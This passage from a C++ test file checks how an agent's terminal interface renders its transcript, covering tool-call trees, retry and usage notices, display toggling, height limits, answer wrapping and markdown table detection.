            "├─ 🔧 [bash] sleep 1 (running)\n"
            "└─ 🔧 [bash] ls (running)");

  // The second finishes first: the tree stays live, nothing is printed yet.
  peer.Event(ToolEnd("c2", "a\nb\n"));
  EXPECT_EQ(peer.Printed(), before);
  EXPECT_EQ(peer.Live(),
            "🔧 Running: 2 tools\n"
            "├─ 🔧 [bash] sleep 1 (running)\n"
            "└─ 🔧 [bash] ls (succeeded)\n"
            "   a\n"
            "   b");

  // The last open call finishes the group, and the tree is printed as one entry. An empty output
  // is marked with "...", while output of several lines is indented below its command.
  peer.Event(ToolEnd("c1", ""));
  const std::vector<std::string> tree{before[0],
                                      "✅ Done: 2 tools\n"
                                      "├─ 🔧 [bash] sleep 1 (succeeded) ...\n"
                                      "└─ 🔧 [bash] ls (succeeded)\n"
                                      "   a\n"
                                      "   b"};
  EXPECT_EQ(peer.Printed(), tree);
  EXPECT_EQ(peer.Live(), "");

  // A call started after the group ended is a group of its own, printed as a plain entry.
  peer.Event(ToolStart("c3", "pwd"));
  EXPECT_EQ(peer.Live(), "🔧 [bash] pwd (running)");
  peer.Event(ToolEnd("c3", "/w"));
  std::vector<std::string> want = tree;
  // An output of a single line follows the status on the same line.
  want.push_back("🔧 [bash] pwd (succeeded) /w");
  EXPECT_EQ(peer.Printed(), want);
  peer.Event(ToolEnd("c1", "again"));  // a late report of a printed call changes nothing
  EXPECT_EQ(peer.Printed(), want);
}

TEST(TranscriptTest, AnIdUsedAgainInALaterTurnIsANewCall) {
  // Some providers number the calls of every turn from the same id.
  App app(AppOptions{});
  AppTestPeer peer(app);
  peer.SetWidth(80);
  std::vector<std::string> want;
  for (const std::string command : {"ls", "pwd"}) {
    SCOPED_TRACE(command);
    peer.Event(Ev(agent::EventType::kTurnStart));
    agent::Event call = Ev(agent::EventType::kToolCall);
    // The call block has to be assigned before its fields can be set through the arrow.
    call.ToolCall = provider::ToolCallBlock{};
    call.ToolCall->ID = "call_0";
    call.ToolCall->Name = "bash";
    call.ToolArgs = tools::ToolArgs{{"command", command}};
    peer.Event(call);
    peer.Event(ToolStart("call_0", command));  // the same call reported twice
    EXPECT_EQ(peer.Live(), "🔧 [bash] " + command + " (running)");
    peer.Event(ToolEnd("call_0", "out"));
    agent::Event again = Ev(agent::EventType::kToolResult);
    again.ToolCallID = "call_0";
    again.ToolResult = "out";
    peer.Event(again);
    peer.Event(Ev(agent::EventType::kTurnEnd));
    want.push_back("🔧 [bash] " + command + " (succeeded)");
    // Both turns use call_0, yet each adds exactly one entry: the repeated start and the repeated
    // result within a turn are dropped, while the next turn's call is not taken for a repeat.
    EXPECT_EQ(peer.Printed(), want);
  }
}

TEST(TranscriptTest, SimpleDisplayKeepsEventsBackUntilItIsTurnedOff) {
  App app(AppOptions{});  // simple display is on from the start
  AppTestPeer peer(app);
  peer.SetWidth(80);
  auto status = [](std::string text) {
    agent::Event ev = Ev(agent::EventType::kStatusMessage);
    ev.StatusMessage = std::move(text);
    return ev;
  };
  // Simple display holds back the plain status message but lets the warning through at once. The
  // tool call is printed without its output.
  peer.Event(status("indexing files"));
  peer.Event(status("warning: disk almost full"));
  peer.Event(ToolStart("c1", "ls"));
  peer.Event(ToolEnd("c1", "a\nb"));
  EXPECT_EQ(peer.Printed(),
            (std::vector<std::string>{"warning: disk almost full", "🔧 [bash] ls (succeeded)"}));
  peer.Event(ToolStart("c2", "sleep 5"));
  app.Update(term::Key{term::KeyType::kCtrlG});
  // The held-back entry goes out after what was printed meanwhile; the running call stays
  // live, now in its full form.
  EXPECT_EQ(peer.Printed(),
            (std::vector<std::string>{"warning: disk almost full", "🔧 [bash] ls (succeeded)",
                                      "indexing files", "Full event display: ON"}));
  EXPECT_EQ(peer.Live(), "🔧 [bash] sleep 5 (running)");
  app.Update(term::Key{term::KeyType::kCtrlG});
  EXPECT_EQ(peer.Printed().back(), "Simple event display: ON");
  app.Update(term::Key{term::KeyType::kCtrlG});
  // The first switch left 4 entries, and the next two add one notice each. A size of 6 thus shows
  // that the held-back message was not printed again.
  EXPECT_EQ(peer.Printed().size(), 6u) << "nothing is printed twice";
}

TEST(TranscriptTest, FixedHeightFitsTheOverlayToTheTerminal) {
  App app(AppOptions{});
  AppTestPeer peer(app);
  // Text that is too long keeps its last rows. Trailing line breaks are dropped first and then
  // added back up to the height: "a\nb\n\n\n" at 3 rows becomes "a\nb\n", whose last row is empty.
  // Height 0 leaves the text unchanged.
  const struct {
    int height;
    std::string text;
    std::string want;
  } cases[] = {
      {3, "1\n2\n3\n4\n5", "3\n4\n5"},
      {3, "only", "only\n\n"},
      {3, "a\nb\n\n\n", "a\nb\n"},
      {0, "kept\n", "kept\n"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.text + " at " + std::to_string(c.height));
    peer.SetHeight(c.height);
    EXPECT_EQ(peer.FixedHeight(c.text), c.want);
  }
}

TEST(ViewTest, TheFrameIsNeverTallerThanTheTerminal) {
  // A long answer streams while the terminal shrinks: the live text keeps its last lines in
  // the rows the input, footer and indicator leave, and the frame fills the screen at most.
  for (const int height : {40, 20, 12, 8}) {
    SCOPED_TRACE("height " + std::to_string(height));
    App app(AppOptions{});
    AppTestPeer peer(app);
    app.Update(term::WindowSizeMsg{80, height});
    peer.Event(Ev(agent::EventType::kTurnStart));
    agent::Event delta = Ev(agent::EventType::kTextDelta);
    for (int i = 1; i <= 50; ++i) {
      delta.TextDelta = "line " + std::to_string(i) + "\n\n";
      peer.Event(delta);
      // The frame is drawn after each piece of text, so a single overlong frame in the middle of
      // the stream fails too, not just the last one.
      const std::string view = app.View();
      const auto rows = std::count(view.begin(), view.end(), '\n') + 1;
      ASSERT_LE(rows, height) << "after line " << i << ":\n" << term::Strip(view);
      // Once the answer is long enough it fills the rows left to it, its last line break
      // taking none.
      if (i >= 30) {
        ASSERT_EQ(rows, height) << "after line " << i << ":\n" << term::Strip(view);
      }
    }
    const std::string view = term::Strip(app.View());
    EXPECT_NE(view.find("line 50"), std::string::npos) << view;
    if (height < 40) {
      EXPECT_EQ(view.find("line 1\n"), std::string::npos) << view;
    }
  }
}

TEST(NoticeTest, WhatAnEventAddsToTheTranscript) {
  using T = agent::EventType;
  auto with = [](T type, auto&& fill) {
    agent::Event ev = Ev(type);
    fill(ev);
    return ev;
  };
  provider::Usage usage;
  // Cached tokens are added to the input here: 1000 + 250 = 1250, of which 250 are 20%. The cost
  // is rounded to four decimals.
  usage.Input = 1000;
  usage.CacheRead = 250;
  usage.Output = 42;
  usage.Cost.Total = 0.01234;
  // The wanted entries leave out the notice printed by switching to full display; the loop below
  // adds it.
  const struct {
    std::string name;
    bool full_display;
    agent::Event event;
    std::vector<std::string> want;
  } cases[] = {
      {"token usage",
       true,
       with(T::kUsage, [&](agent::Event& e) { e.Usage = usage; }),
       {"Tokens: 1250↓/42↑ $0.0123 | Cache: 20%"}},
      {"token usage held back in simple display",
       false,
       with(T::kUsage, [&](agent::Event& e) { e.Usage = usage; }),
       {}},
      {"a finished hosted item",
       false,
       with(T::kHostedItem,
            [](agent::Event& e) {
              e.HostedItem = provider::HostedItem{"h1", "web_search", "completed"};
            }),
       {"Hosted item [web_search]: completed"}},
      {"a hosted item in progress held back",
       false,
       with(T::kHostedItem,
            [](agent::Event& e) {
              e.HostedItem = provider::HostedItem{"h1", "web_search", "in_progress"};
            }),
       {}},
      {"a hosted item in progress in full display",
       true,
       with(T::kHostedItem,
            [](agent::Event& e) {
              // Without a name the brackets are left out as well.
              e.HostedItem = provider::HostedItem{"h1", "", "in_progress"};
            }),
       {"Hosted item: in_progress"}},
      {"a retry with more output tokens",
       false,
       with(T::kRetry, [](agent::Event& e) { e.RetryMaxTokens = 4096; }),
       {"⚠ Output limit reached; retrying with 4096 max tokens..."}},
      {"a retry that waits, with the reason below",
       false,
       with(T::kRetry,
            [](agent::Event& e) {
              e.RetryAttempt = 2;
              e.RetryMaxAttempts = 5;
              // The delay is given in milliseconds and shown in seconds, 1500 as 1.5s. Without a
              // delay the waiting part is missing, and without counts the attempt part is too.
              e.RetryAfterMS = 1500;
              e.StatusMessage = "rate limited";
            }),
       {"↻ Retrying (attempt 2/5); waiting 1.5s...\n  ↳ rate limited"}},
      {"a retry at once",
       false,
       with(T::kRetry,
            [](agent::Event& e) {
              e.RetryAttempt = 1;
              e.RetryMaxAttempts = 3;
            }),
       {"↻ Retrying (attempt 1/3)..."}},
      {"a retry without counts", false, Ev(T::kRetry), {"↻ Retrying..."}},
      {"a retry's own status message adds nothing",
       true,
       with(T::kStatusMessage,
            [](agent::Event& e) {
              // The flag suppresses the message even in full display, because the retry event
              // already has an entry of its own.
              e.RetryStatus = true;
              e.StatusMessage = "retrying";
            }),
       {}},
      {"the user's prompt",
       false,
       with(T::kMessageStart,
            [](agent::Event& e) {
              e.Message.Role = "user";
              e.Message.Content = "hi there";
            }),
       {"You: hi there"}},
      {"compaction starts", true, Ev(T::kCompactionStart), {"⏳ Compacting context..."}},
      {"compaction ends", true, Ev(T::kCompactionEnd), {"✅ Context compacted"}},
      {"compaction ends with a status",
       true,
       with(T::kCompactionEnd, [](agent::Event& e) { e.StatusMessage = "120 → 40 messages"; }),
       {"✅ 120 → 40 messages"}},
      {"context pressure",
       false,
       with(T::kContextPressure, [](agent::Event& e) { e.PressureMessage = "context 90% full"; }),
       {"context 90% full"}},
      {"an answer cut by the token limit, attachments listed once",
       false,
       with(T::kRunFinished,
            [](agent::Event& e) {
              e.Status = "success";
              // The reason is recognised despite the surrounding blanks and the upper case.
              e.StopReason = "  MAX_TOKENS ";
              // Four attachments give two lines. The repeated one is listed once, the nameless one
              // goes by its type and file id because it has no link, and the one with neither link
              // nor id is left out.
              e.Attachments = {{"artifact", "report.pdf", "https://x/r"},
                               {"artifact", "report.pdf", "https://x/r"},
                               {"artifact", "", "", "", {}, "file-1"},
                               {"artifact", "lost", ""}};
            }),
       {"⚠ Output was truncated because the output token limit was reached.",
        "Attachments:\n- report.pdf: https://x/r\n- artifact: file-1"}},
      {"attachments without a target add nothing",
       false,
       with(T::kDone,
            [](agent::Event& e) {
              e.StopReason = "stop";
              e.Attachments = {{"artifact", "lost", ""}};
            }),
       {}},
      {"a canceled run",
       false,
       with(T::kRunFinished, [](agent::Event& e) { e.Status = "canceled"; }),
       {"Session ended: canceled"}},
      {"an incomplete run",
       false,
       with(T::kRunFinished, [](agent::Event& e) { e.Status = "incomplete"; }),
       {"Session ended: incomplete"}},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    // A fresh App for each case keeps held-back entries and earlier notices from leaking into the
    // next one.
    App app(AppOptions{});
    AppTestPeer peer(app);
    peer.SetWidth(80);
    std::vector<std::string> want = c.want;
    if (c.full_display) {
      app.Update(term::Key{term::KeyType::kCtrlG});
      want.insert(want.begin(), "Full event display: ON");
    }
    peer.Event(c.event);
    EXPECT_EQ(peer.Printed(), want);
  }
}

TEST(AnswerTest, EachFormOfAnAnswerAndItsThinking) {
  const std::string long_words = [] {
    std::string s;
    for (int i = 0; i < 30; ++i) s += "word" + std::to_string(i) + " ";
    return s;
  }();
  // The prefix "Assistant: " takes 11 of the 80 columns, leaving 69 for the body. The first line
  // holds 66, since word11 would make it 73, and the second fills 69 exactly. Thinking is cut at
  // 80 regardless of words: "think: " and 73 letters, then the remaining 7.
  const struct {
    std::string name;
    std::string think;
    std::string answer;
    std::vector<std::string> want_lines;  // the first lines printed, in order
  } cases[] = {
      {"a plain word", "", "hello", {"Assistant: hello"}},
      {"plain text wraps at the width, not indented",
       "",
       long_words,
       // The body's first line takes the answer width beside the prefix.
       {"Assistant: word0 word1 word2 word3 word4 word5 word6 word7 word8 word9 word10",
        "word11 word12 word13 word14 word15 word16 word17 word18 word19 word20"}},
      {"a table goes below the prefix",
       "",
       "| a | b |\n|---|:-:|\n| 1 | 2 |",
       {"Assistant:", "┌─────┬─────┐", "│ a   │ b   │"}},
      {"thinking stands above the answer, hard-wrapped",
       std::string(80, 't'),
       "ok",
       {"think: " + std::string(73, 't'), std::string(7, 't'), "Assistant: ok"}},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    App app(AppOptions{});
    AppTestPeer peer(app);
    peer.SetWidth(80);
    peer.Event(Ev(agent::EventType::kTurnStart));
    if (!c.think.empty()) {
      agent::Event think = Ev(agent::EventType::kThinkDelta);
      think.ThinkDelta = c.think;
      peer.Event(think);
    }
    agent::Event delta = Ev(agent::EventType::kTextDelta);
    delta.TextDelta = c.answer;
    peer.Event(delta);
    // The end of the turn makes the answer final; until then it would be live and missing from
    // Printed.
    peer.Event(Ev(agent::EventType::kTurnEnd));
    std::vector<std::string> lines;
    // Entries are flattened into single lines, so a case does not depend on whether thinking and
    // answer form one entry or two.
    for (const auto& entry : peer.Printed()) {
      std::stringstream in(entry);
      for (std::string line; std::getline(in, line);) {
        while (!line.empty() && line.back() == ' ') line.pop_back();
        lines.push_back(line);
      }
    }
    // Has to stop the test on failure, because the next statement reads that many lines from the
    // start of the vector.
    ASSERT_GE(lines.size(), c.want_lines.size());
    EXPECT_EQ(std::vector<std::string>(lines.begin(), lines.begin() + c.want_lines.size()),
              c.want_lines);
  }
}

TEST(AnswerTest, WhatCountsAsATable) {
  // A table needs a header row and, directly below, a separator row with dashes in its cells. Both
  // need pipes at each end. One dash per cell is enough, colons and outer blanks are accepted, and
  // text may stand around the table. Blank cells are no separator, and a separator without a
  // header is no table.
  const struct {
    std::string text;
    bool want;
  } cases[] = {
      {"| a | b |\n|---|---|", true},
      {"  | a | b |  \n  |:--|--:|  ", true},
      {"intro\n| a | b |\n| - | - |\nrest", true},
      {"| a | b |\n| x | y |", false},
      {"| a | b |\n|   |   |", false},
      {"a | b\n--|--", false},
      {"| a |\n|---", false},
      {"|---|---|", false},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.text);
    EXPECT_EQ(containsMarkdownTable(c.text), c.want);
  }
  // The first line takes the branch and the later ones three blanks, its width in columns and not
  // its 7 bytes. A final line break yields one more line of just the indent.
  EXPECT_EQ(treeIndentBlock("├─ ", "one"), "├─ one");
  EXPECT_EQ(treeIndentBlock("├─ ", "one\ntwo\n"), "├─ one\n   two\n   ");
}

}  // namespace
}  // namespace quarn::tui::app
